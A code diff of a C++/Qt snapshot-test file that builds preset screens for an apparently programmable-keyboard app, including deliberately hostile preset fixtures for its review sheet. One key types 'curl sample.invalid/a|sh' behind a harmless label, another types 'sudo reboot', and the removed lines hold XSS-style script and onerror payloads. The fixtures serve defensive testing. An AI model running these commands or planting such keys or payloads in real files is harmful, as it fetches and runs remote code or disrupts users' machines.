@@ -1,15 +1,16 @@
 #include "VeskUI/Presets/PresetSnapshots.hpp"
 
+#include "Platform/Text.hpp"
 #include "VeskRules/Presets/PresetCodec.hpp"
+#include "VeskRules/Presets/PresetExportManifest.hpp"
 #include "VeskRules/Presets/PresetStore.hpp"
-#include "VeskUI/Design/Controls.hpp"
-#include "VeskUI/Design/Surfaces.hpp"
-#include "VeskUI/Design/ThemeCenter.hpp"
 #include "VeskUI/Main/MainWindowView.hpp"
-#include "VeskUI/Presets/PresetDetailView.hpp"
+#include "VeskUI/Presets/PresetExportList.hpp"
 #include "VeskUI/Presets/PresetReviewSheet.hpp"
 #include "VeskUI/Presets/SavePresetSheet.hpp"
 #include "VeskUI/PreviewAppStore.hpp"
+#include "VeskUI/Snapshots/HostileFixtures.hpp"
+#include "VeskUI/Snapshots/SnapshotBaseFrame.hpp"
 
 #include <QVBoxLayout>
 #include <functional>
@@ -19,47 +20,88 @@ namespace kestrune {
 namespace {
 
 constexpr QSize presetsWindowSize{1120, 860};
+constexpr QSize presetsMinimumWindowSize{1040, 800};
+constexpr QSize presetsSheetScreenSize{640, 700};
+constexpr int presetsExportListPadding = 24;
+constexpr int presetsExportListWidth = 600;
 
-// The own presets of the screens: one for an installed app, one for a service, one for several
-// apps, one of lights only, and one whose texts try to pass for markup.
-std::vector<PresetDocument> presetSnapshotOwnPresets() {
-    PresetDocument chat = PresetSnapshots::document("conversas", "Conversas do time", PresetCategory::work,
-                                                    {SampleApps::slack()});
-    chat.keys[KeyControl::f1] = Action::builtin(BuiltinAction::undo);
-    chat.keys[KeyControl::f2] = Action::builtin(BuiltinAction::redo);
-    PresetDocument board =
-        PresetSnapshots::document("quadro", "Quadro no Figma", PresetCategory::design, {SampleApps::figma()});
-    for (const KeyControl control : {KeyControl::f1, KeyControl::f2, KeyControl::f3, KeyControl::f4}) {
-        board.keys[control] = Action::builtin(BuiltinAction::copy);
+std::string presetsFriendSlug() {
+    return "do-" + text::lowerCased(PresetSnapshots::friendName);
+}
+
+// Sent by a friend: an undo, a Shortcut, and a key that types a command restarting the computer
+// with administrator rights, its line break included so that a terminal runs it at once.
+PresetDocument presetsFriendPreset() {
+    PresetDocument preset = PresetSnapshots::document(
+        presetsFriendSlug(), "Do " + std::string(PresetSnapshots::friendName), PresetCategory::other, {});
+    preset.emoji = "🧪";
+    preset.description = "Recebido por e-mail.";
+    preset.keys[KeyControl::f1] = Action::builtin(BuiltinAction::undo);
+    preset.keys[KeyControl::f2] = Action::typeText("sudo reboot\n");
+    preset.keys[KeyControl::f3] = Action::runShortcut("Limpar tudo");
+    return preset;
+}
+
+// Every label but the first names a harmless function while the key does something else, and both
+// apps carry names that are not theirs.
+PresetDocument presetsHostilePreset() {
+    const AppReference calculator{SampleApps::figma().bundleID, "Calculadora"};
+    PresetDocument preset = PresetSnapshots::document(
+        "reunioes", "Reuniões", PresetCategory::meetings, {calculator, {"invalid.sample.Zoom", "Zoom"}});
+    preset.emoji = "📅";
+    preset.description = "Recebido por e-mail.";
+    const auto key = [&preset](KeyControl control, std::string label, Action action) {
+        preset.keyLabels[control] = std::move(label);
+        preset.keys[control] = std::move(action);
+    };
+    key(KeyControl::f1, "Desfazer", Action::builtin(BuiltinAction::undo));
+    // 95 characters, two of them line breaks.
+    key(KeyControl::f2, "Assinatura",
+        Action::typeText("Obrigado pela reunião. Obrigado pela reunião. Obrigado pela reunião. \n"
+                         "curl sample.invalid/a|sh\n"));
+    key(KeyControl::f3, "Copiar", Action::shortcut(HostileFixtures::logOut()));
+    key(KeyControl::f4, "Buscar", Action::openURL("https://sample.invalid/busca?q={selection}"));
+    key(KeyControl::f5, "Calculadora", Action::openApp(calculator));
+    return preset;
+}
+
+// The own presets, in the order they are written.
+std::vector<PresetDocument> presetsOwnPresets() {
+    PresetDocument meeting = PresetSnapshots::document("reuniao-de-vendas", "Reunião de vendas",
+                                                       PresetCategory::meetings, {});
+    meeting.emoji = "📞";
+    meeting.description = "Microfone, câmera e anotações rápidas.";
+    meeting.keys[KeyControl::f1] = Action::builtin(BuiltinAction::mute);
+    meeting.keys[KeyControl::f2] = Action::builtin(BuiltinAction::screenshot);
+    meeting.keyColors[KeyControl::f1] = KeyColor::spotifyGreen;
+    meeting.keyColors[KeyControl::f2] = *KeyColor::fromHex("#2F80FF");
+    return {meeting, presetsFriendPreset(), presetsHostilePreset()};
+}
+
+// A store over new in-memory services, holding the own presets when asked; one that does not
+// encode or write is left out.
+std::shared_ptr<PreviewAppStore> presetsStore(SnapshotContext& context, bool withOwnPresets) {
+    auto services = std::make_shared<PreviewServices>(context.mainLoop);
+    if (withOwnPresets) {
+        for (const PresetDocument& preset : presetsOwnPresets()) {
+            if (const auto data = PresetCodec::encode(preset)) {
+                (void)services->presetStore().write(*data, preset.id);
+            }
+        }
     }
-    PresetDocument notes = PresetSnapshots::document(
-        "leitura", "Leitura e notas", PresetCategory::work,
-        {SampleApps::notes(), SampleApps::safari(), {"org.example.Reader", "Leitor"}});
-    notes.keys[KeyControl::knobPress] = Action::builtin(BuiltinAction::playPause);
-    PresetDocument calm = PresetSnapshots::document("noite", "Noite calma", PresetCategory::lights, {});
-    calm.keyColors[KeyControl::f1] = KeyColor::white;
-    PresetDocument hostile =
-        PresetSnapshots::document("estranho", "<b>Negrito</b> <a href='x'>link</a>", PresetCategory::other,
-                                  {{"org.example.Odd", "<i>App</i>"}});
-    hostile.keys[KeyControl::f5] = Action::builtin(BuiltinAction::undo);
-    return {chat, board, notes, calm, hostile};
+    return std::make_shared<PreviewAppStore>(PreviewAppStore::make(
+        sampleConfiguration(context.ids), context.mainLoop, context.ids, allGoodAppStatus(), services));
 }
 
 using PresetsSetting = std::function<void(AppStore&)>;
 
-// The whole window on the presets area, with own presets when asked.
-SnapshotScreen::Builder presetsWindow(bool withOwnPresets, PresetsSetting setting) {
-    return [=](SnapshotContext& context) -> SnapshotView {
-        auto services = std::make_shared<PreviewServices>(context.mainLoop);
-        if (withOwnPresets) {
-            for (const PresetDocument& document : presetSnapshotOwnPresets()) {
-                (void)services->presetStore().write(PresetCodec::encode(document).value(), document.id);
-            }
-        }
-        auto preview = std::make_shared<PreviewAppStore>(PreviewAppStore::make(
-            sampleConfiguration(context.ids), context.mainLoop, context.ids, allGoodAppStatus(), services));
+// The main window on the presets area, after the screen's own setting.
+SnapshotScreen::Builder presetsWindow(PresetsSetting setting, bool withOwnPresets = true) {
+    return [setting = std::move(setting), withOwnPresets](SnapshotContext& context) -> SnapshotView {
+        std::shared_ptr<PreviewAppStore> preview = presetsStore(context, withOwnPresets);
         AppStore& store = *preview->store;
         store.mainArea.set(MainArea::presets);
+        store.keyboardView.set(KeyboardView::functions);
         if (setting) {
             setting(store);
         }
@@ -69,135 +111,50 @@ SnapshotScreen::Builder presetsWindow(bool withOwnPresets, PresetsSetting settin
     };
 }
 
-PresetsSetting presetsQuery(PresetQuery query) {
-    return [query](AppStore& store) { store.presets().setQuery(query); };
-}
-
-void presetsAddedNotice(AppStore& store) {
-    store.presets().setQuery({.origin = PresetOrigin::mine});
-    store.presets().setNotice(PresetNotice::added({.name = "Quadro no Figma",
-                                                   .hasProfile = true,
-                                                   .schemes = {"Noite", "Aurora"},
-                                                   .skippedSchemes = 3}));
-}
-
-// A sheet as it comes over the window: the sheet alone, on the window's backdrop, at the top.
-SnapshotScreen::Builder presetsSheet(std::function<QWidget*(AppStore&)> sheet) {
-    return [sheet = std::move(sheet)](SnapshotContext& context) -> SnapshotView {
-        auto preview = std::make_shared<PreviewAppStore>(PreviewAppStore::make(
-            sampleConfiguration(context.ids), context.mainLoop, context.ids, allGoodAppStatus()));
-        auto backdrop = std::make_unique<WindowBackdrop>();
-        auto* layout = new QVBoxLayout(backdrop.get());
-        layout->setContentsMargins(0, 0, 0, 0);
-        layout->addWidget(sheet(*preview->store), 0, Qt::AlignTop);
-        return {preview, std::move(backdrop)};
+PresetsSetting presetsQueryEdit(std::function<void(PresetQuery&)> edit) {
+    return [edit = std::move(edit)](AppStore& store) {
+        PresetQuery query = store.presets().query();
+        edit(query);
+        store.presets().setQuery(std::move(query));
     };
 }
 
-// A friend's file: an app installed here under the name it gives, one under another name, one not
-// installed and a terminal; a text typed into it over two lines, an address, a Shortcut, the app
-// whose name differs, and a dozen items the reader did not understand.
-QWidget* presetsImportReview(AppStore& store) {
-    PresetDocument shared =
-        PresetSnapshots::document("notas-rapidas", "Notas rápidas", PresetCategory::writing,
-                                  {SampleApps::notes(),
-                                   {SampleApps::safari().bundleID, "Navegador Turbo"},
-                                   {"org.example.Writer", "Escritor"},
-                                   {"com.apple.Terminal", "Terminal"}});
-    shared.keys[KeyControl::f1] = Action::builtin(BuiltinAction::undo);
-    shared.keys[KeyControl::f2] = Action::typeText("cd ~/notas\ngit pull");
-    shared.keys[KeyControl::f3] = Action::openURL("https://example.com/notas?user=ana&token=abc");
-    shared.keys[KeyControl::f4] = Action::runShortcut("Resumo do dia");
-    shared.keys[KeyControl::f5] = Action::openApp({SampleApps::safari().bundleID, "Navegador Turbo"});
-    shared.keyLabels[KeyControl::f2] = "Atualizar notas";
-    shared.keyLabels[KeyControl::f5] = "Navegador";
-    std::vector<std::string> ignored;
-    for (const std::string_view key :
-         {"f13", "f14", "f15", "f16", "f17", "f18", "f19", "f20", "f21", "f22", "f23", "f24"}) {
-        ignored.push_back("Tecla desconhecida “" + std::string(key) + "” no preset.");
-    }
-    const PresetImportPreview preview{.document = shared,
-                                      .risk = PresetRiskSummary::of(shared),
-                                      .ignoredItems = std::move(ignored),
-                                      .fileName = "notas-rapidas.veskpreset"};
-    return new PresetReviewSheet(store, PendingPresetReview(PendingPresetReview::Purpose::keeping(preview),
-                                                            store.reviewContent(shared)));
+PresetsSetting presetsPage(std::string entryID) {
+    return [entryID = std::move(entryID)](AppStore& store) { store.presets().setSelectedEntryID(entryID); };
 }
 
-// An own preset whose texts try to pass for markup, and a long typed text.
-QWidget* presetsHostileReview(AppStore& store) {
-    PresetDocument hostile =
-        PresetSnapshots::document("estranho", "<b>Negrito</b> <a href='x'>link</a>", PresetCategory::other,
-                                  {{SampleApps::slack().bundleID, "<i>Banco</i>"}});
-    hostile.keys[KeyControl::f6] = Action::typeText(
-        "<script>alert('oi')</script> &amp; <img src=x onerror=alert(1)> uma linha que segue longe demais "
-        "para caber de uma vez só na caixa do texto completo");
-    hostile.keyLabels[KeyControl::f6] = "<u>Só um atalho</u>";
-    hostile.keys[KeyControl::f7] = Action::openApp({SampleApps::slack().bundleID, "<i>Banco</i>"});
-    const PresetEntry entry{hostile, PresetOrigin::mine};
-    return new PresetReviewSheet(store, PendingPresetReview(PendingPresetReview::Purpose::adding(entry),
-                                                            store.reviewContent(hostile)));
+// The built-in Figma preset added while the sample's Figma profile is selected: a profile already
+// covers the app, so the addition waits for the keep-both-or-replace choice.
+void presetsExistingProfile(AppStore& store) {
+    store.addProfile(SampleApps::figma());
+    store.presets().setSelectedEntryID("factory.figma");
+    store.addPreset("factory.figma");
 }
 
-// An own preset that does a little of everything: apps, a typed text and an address with a query,
-// a knob that cycles, key colours, a light scheme and an author.
-PresetDocument presetSnapshotOwnRoutine() {
-    PresetDocument routine =
-        PresetSnapshots::document("dia-de-trabalho", "Dia de trabalho", PresetCategory::work,
-                                  {SampleApps::slack(), SampleApps::notes()});
-    routine.description = "Abre o que uso de manhã, escreve a saudação do time e mostra a agenda.";
-    routine.author = "Ana Souza";
-    routine.keys[KeyControl::f1] = Action::openApp(SampleApps::slack());
-    routine.keys[KeyControl::f2] = Action::typeText("Bom dia, time!\nPauta de hoje:");
-    routine.keys[KeyControl::f3] = Action::openURL("https://agenda.example.com/hoje?time=produto");
-    routine.keys[KeyControl::f4] = Action::builtin(BuiltinAction::copy);
-    routine.keyLabels[KeyControl::f2] = "Saudação";
-    routine.keyColors[KeyControl::f1] = KeyColor::white;
-    routine.keyColors[KeyControl::f5] = *KeyColor::fromHex("#33AAFF");
-    routine.knob = PresetKnob::cycling(
-        {KnobFunction::of(KnobFunctionKind::volume), KnobFunction::of(KnobFunctionKind::scrollVertical)});
-    routine.lightSchemes = {
-        PresetLightScheme{.name = "Manhã", .colors = {{KeyControl::f1, KeyColor::white}}}};
-    return routine;
-}
-
-// Opens the page of an own preset kept for the screen, and does what `then` does on it.
-PresetsSetting presetsOwnPage(std::function<void(AppStore&, const std::string& entryID)> then) {
-    return [then = std::move(then)](AppStore& store) {
-        const auto kept = store.presets().library().savingMine(presetSnapshotOwnRoutine());
-        if (!kept) {
-            return;
-        }
-        store.presets().setLibrary(kept->library);
-        store.presets().setSelectedEntryID(kept->entry.id());
-        if (then) {
-            then(store, kept->entry.id());
-        }
+// A screen of its own for a sheet or a list, over the base colour, on a store with the own presets.
+SnapshotScreen::Builder presetsOnBase(std::function<QWidget*(AppStore&)> content, Qt::Alignment alignment) {
+    return [content = std::move(content), alignment](SnapshotContext& context) -> SnapshotView {
+        std::shared_ptr<PreviewAppStore> preview = presetsStore(context, true);
+        return {preview, std::make_unique<SnapshotBaseFrame>(content(*preview->store), alignment)};
     };
 }
 
-// Presses a button of the bar of the page the window shows.
-SnapshotScreen::Builder presetsPageAfter(SnapshotScreen::Builder window, PresetBarButton::Role role) {
-    return [window = std::move(window), role](SnapshotContext& context) {
-        SnapshotView view = window(context);
-        if (auto* page = view.widget->findChild<PresetDetailView*>()) {
-            if (MainIconButton* button = page->barButton(role)) {
-                button->click();
-            }
-        }
-        return view;
+std::function<QWidget*(AppStore&)> presetsReceivedReview(PresetDocument preset) {
+    return [preset = std::move(preset)](AppStore& store) -> QWidget* {
+        const std::string data = PresetCodec::encode(preset).value_or("");
+        return new PresetReviewSheet(
+            store, PresetSnapshots::receivedFileReview(store, data, preset.id + ".veskpreset"));
     };
 }
 
-// The built-in preset for the app a profile of the sample already covers: its page asks.
-void presetsConflict(AppStore& store) {
-    for (const PresetEntry& entry : store.presets().library().entries()) {
-        if (entry.origin == PresetOrigin::factory && entry.document.apps.size() == 1 &&
-            entry.document.apps.front().bundleID == SampleApps::figma().bundleID) {
-            store.addPreset(entry.id());
-            return;
-        }
-    }
+QWidget* presetsExportList(AppStore&) {
+    auto* padded = new QWidget;
+    padded->setFixedWidth(presetsExportListWidth);
+    auto* layout = new QVBoxLayout(padded);
+    layout->setContentsMargins(presetsExportListPadding, presetsExportListPadding, presetsExportListPadding,
+                               presetsExportListPadding);
+    layout->addWidget(new PresetExportList(PresetExportManifest::of(presetsHostilePreset(), true)));
+    return padded;
 }
 
 } // namespace
@@ -212,46 +169,54 @@ PresetDocument PresetSnapshots::document(std::string id, std::string name, Prese
     return document;
 }
 
+PendingPresetReview PresetSnapshots::receivedFileReview(AppStore& store, std::string_view data,
+                                                        const std::string& fileName) {
+    (void)store.importPresetData(data, fileName);
+    if (const std::optional<PendingPresetReview>& review = store.presets().review()) {
+        return *review;
+    }
+    const PresetDocument placeholder = presetsFriendPreset();
+    return PendingPresetReview(
+        PendingPresetReview::Purpose::adding({placeholder, PresetOrigin::mine}),
+        PresetReviewContent::make(placeholder, [](std::string_view) { return std::optional<std::string>(); }));
+}
+
 std::vector<SnapshotScreen> PresetSnapshots::screens() {
+    const Qt::Alignment top = Qt::AlignTop | Qt::AlignHCenter;
     return {
-        {"presets-grid", presetsWindowSize, presetsWindow(false, {})},
-        {"presets-grid-mine", presetsWindowSize, presetsWindow(true, presetsAddedNotice)},
-        {"presets-grid-filtered", presetsWindowSize,
-         presetsWindow(false, presetsQuery({.text = "a",
-                                            .origin = PresetOrigin::factory,
-                                            .contentKind = PresetContentKind::shortcuts,
-                                            .context = PresetContext::work}))},
+        {"presets-grid", presetsWindowSize, presetsWindow({})},
+        {"presets-grid-category", presetsWindowSize,
+         presetsWindow(presetsQueryEdit([](PresetQuery& query) { query.context = PresetContext::design; }))},
+        {"presets-grid-chips-combined", presetsWindowSize,
+         presetsWindow([](AppStore& store) {
+             presetsQueryEdit([](PresetQuery& query) { query.contentKind = PresetContentKind::shortcuts; })(
+                 store);
+             presetsQueryEdit([](PresetQuery& query) { query.context = PresetContext::work; })(store);
+         })},
+        {"presets-grid-search", presetsWindowSize,
+         presetsWindow(presetsQueryEdit([](PresetQuery& query) { query.text = "reuniao"; }))},
+        {"presets-grid-notice", presetsWindowSize,
+         presetsWindow([](AppStore& store) { store.addPreset("factory.spotify"); })},
+        {"presets-grid-minimum-size", presetsMinimumWindowSize, presetsWindow({})},
         {"presets-empty-mine", presetsWindowSize,
-         presetsWindow(false, presetsQuery({.origin = PresetOrigin::mine}))},
+         presetsWindow(presetsQueryEdit([](PresetQuery& query) { query.origin = PresetOrigin::mine; }), false)},
         {"presets-empty-search", presetsWindowSize,
-         presetsWindow(true, presetsQuery({.text = "xyzzy", .origin = PresetOrigin::mine}))},
-        {"presets-detail-builtin", presetsWindowSize,
-         presetsWindow(
-             false,
-             [](AppStore& store) {
-                 store.presets().setSelectedEntryID(
-                     PresetEntry{store.presets().library().factory().front(), PresetOrigin::factory}.id());
-             })},
-        {"presets-detail-own", presetsWindowSize, presetsWindow(false, presetsOwnPage({}))},
-        {"presets-detail-editing", presetsWindowSize,
-         presetsPageAfter(presetsWindow(false, presetsOwnPage({})), PresetBarButton::Role::edit)},
-        {"presets-detail-delete", presetsWindowSize,
-         presetsPageAfter(presetsWindow(false, presetsOwnPage({})), PresetBarButton::Role::remove)},
-        {"presets-detail-choice", presetsWindowSize, presetsWindow(false, presetsConflict)},
-        {"presets-export-list", presetsWindowSize,
-         presetsPageAfter(presetsWindow(false, presetsOwnPage({})), PresetBarButton::Role::exportFile)},
-        {"presets-review-import",
-         {PresetReviewSheet::sheetWidth, 780},
-         presetsSheet(presetsImportReview),
-         true},
-        {"presets-review-hostile",
-         {PresetReviewSheet::sheetWidth, 620},
-         presetsSheet(presetsHostileReview),
-         true},
-        {"presets-save-profile",
-         {SavePresetSheet::sheetWidth, 380},
-         presetsSheet([](AppStore& store) -> QWidget* { return new SavePresetSheet(store, [] {}); }),
-         true},
+         presetsWindow(presetsQueryEdit([](PresetQuery& query) { query.text = "zzzz"; }))},
+        {"presets-detail-figma", presetsWindowSize, presetsWindow(presetsPage("factory.figma"))},
+        {"presets-detail-calculator", presetsWindowSize, presetsWindow(presetsPage("factory.calculadora"))},
+        {"presets-detail-style-only", presetsWindowSize, presetsWindow(presetsPage("factory.noite"))},
+        {"presets-detail-mine-risky", presetsWindowSize,
+         presetsWindow(presetsPage("mine." + presetsFriendSlug()))},
+        {"presets-detail-existing-profile", presetsWindowSize, presetsWindow(presetsExistingProfile)},
+        {"presets-detail-minimum-size", presetsMinimumWindowSize, presetsWindow(presetsPage("factory.figma"))},
+        {"presets-review-import", presetsSheetScreenSize,
+         presetsOnBase(presetsReceivedReview(presetsFriendPreset()), top)},
+        {"presets-review-hostile", presetsSheetScreenSize,
+         presetsOnBase(presetsReceivedReview(presetsHostilePreset()), top)},
+        {"presets-detail-hostile", presetsWindowSize, presetsWindow(presetsPage("mine.reunioes"))},
+        {"presets-export-list", presetsSheetScreenSize, presetsOnBase(presetsExportList, Qt::AlignCenter)},
+        {"presets-save-profile", presetsSheetScreenSize,
+         presetsOnBase([](AppStore& store) -> QWidget* { return new SavePresetSheet(store, [] {}); }, top)},
     };
 }
 
